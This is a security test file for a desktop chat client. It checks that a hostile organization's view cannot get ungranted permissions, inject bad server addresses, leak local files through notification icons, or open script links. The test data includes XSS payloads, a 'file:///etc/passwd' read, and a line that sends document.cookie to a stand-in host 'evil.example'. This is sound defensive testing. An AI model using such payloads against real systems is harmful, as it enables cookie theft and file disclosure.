/**
 * What a hostile organization can try through its view and its server: permissions it was never
 * granted, addresses of other schemes in its server answers and notifications, and links that would run
 * script or show a document of its making.
 */
import fs from "node:fs";
import path from "node:path";
import { pathToFileURL } from "node:url";
import { afterEach, beforeEach, describe, expect, it, vi } from "vitest";
import { startMain, type Attack } from "../helpers/startMain";

vi.mock(
  "../../src/main/system/errorReporting",
  async () => (await import("../helpers/quietErrorReporting")).quietErrorReporting,
);

let attack: Attack;

beforeEach(async () => {
  attack = await startMain({ scope: "attack" });
});
afterEach(() => attack.cleanup());

const orgSession = (a: Attack) => a.booted.control.session.fromPartition("persist:webviewsession");

describe("permission checks from an organization view", () => {
  it.each([
    ["notifications from its own origin", "notifications", "own", true],
    ["full screen", "fullscreen", "own", true],
    ["the camera and microphone", "media", "own", false],
    ["reading the clipboard", "clipboard-read", "own", false],
    ["geolocation", "geolocation", "own", false],
    ["MIDI with system exclusive messages", "midiSysex", "own", false],
    ["notifications for an embedded site", "notifications", "other", false],
  ] as const)("%s: granted %s", async (_case, permission, from, granted) => {
    const view = await attack.attachView(`${attack.org.origin}/`);
    const origin = from === "own" ? attack.org.origin : attack.otherOrg.origin;
    expect(orgSession(attack).checkPermission(view as never, permission, origin)).toBe(granted);
  });

  it("loses notifications when the user turns them off", async () => {
    const view = await attack.attachView(`${attack.org.origin}/`);
    const settingsFile = path.join(attack.booted.dataFolder, "config", "settings.json");
    fs.writeFileSync(
      settingsFile,
      JSON.stringify({ ...attack.settings(), showNotification: false }, null, 4),
    );
    expect(orgSession(attack).checkPermission(view as never, "notifications", attack.org.origin)).toBe(false);
  });
});

describe("addresses in a server's answers", () => {
  it.each([
    "javascript:alert(document.cookie)",
    "file:///etc/passwd",
    "data:text/html,<h1>x</h1>",
    "ftp://127.0.0.1/",
  ])("a realm_uri of %s is not taken as the organization's address", async (realmUri) => {
    attack.org.realmUri = realmUri;
    const page = await attack.ipcOf(attack.page);
    await expect(page.invoke("get-server-settings", attack.org.origin)).rejects.toThrow();
  });

  it("an http realm_uri on the server's own origin still is", async () => {
    const page = await attack.ipcOf(attack.page);
    await expect(page.invoke("get-server-settings", attack.org.origin)).resolves.toMatchObject({
      url: attack.org.origin,
    });
  });
});

describe("notification icons of the web application", () => {
  it("never read a local file into the cache folder", async () => {
    const secret = path.join(attack.booted.root, "secret.txt");
    fs.writeFileSync(secret, "the user's private key");
    const ipc = await attack.ipcOf(await attack.attachView(`${attack.org.origin}/`));
    ipc.send("webapp-action", {
      action: "push-notification",
      payload: { title: "Hello", body: "World", icon: pathToFileURL(secret).href },
    });
    await vi.waitFor(() => expect(attack.booted.control.notificationRecord.shown).toHaveLength(1));
    const [shown] = attack.booted.control.notificationRecord.shown;
    expect(String(shown?.icon)).toMatch(/resources[\\/]Icon\.(png|ico)$/);
    const copies = attack
      .files()
      .filter(
        (file) => fs.readFileSync(path.join(attack.booted.root, file), "utf8") === "the user's private key",
      );
    expect(copies).toEqual(["secret.txt"]);
  });
});

describe("links from an organization page", () => {
  it.each([
    "javascript:alert(1)",
    "JavaScript:fetch('https://evil.example/'+document.cookie)",
    "data:text/html,<script>alert(1)</script>",
    "data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==",
  ])("%s opens nothing, not even a redirect page", async (address) => {
    const view = await attack.attachView(`${attack.org.origin}/`);
    expect(view.requestNewWindow(address)).toBe(false);
    await attack.settle();
    const { shellRecord } = attack.booted.control;
    expect(shellRecord.openedExternal).toEqual([]);
    expect(shellRecord.openedPaths).toEqual([]);
    expect(attack.files().filter((file) => file.includes("Parlune-redirect-"))).toEqual([]);
  });

  it("an address of another scheme still goes through a redirect page", async () => {
    const view = await attack.attachView(`${attack.org.origin}/`);
    view.requestNewWindow("custom-app://meeting/42");
    await vi.waitFor(() => expect(attack.booted.control.shellRecord.openedPaths).toHaveLength(1));
  });
});
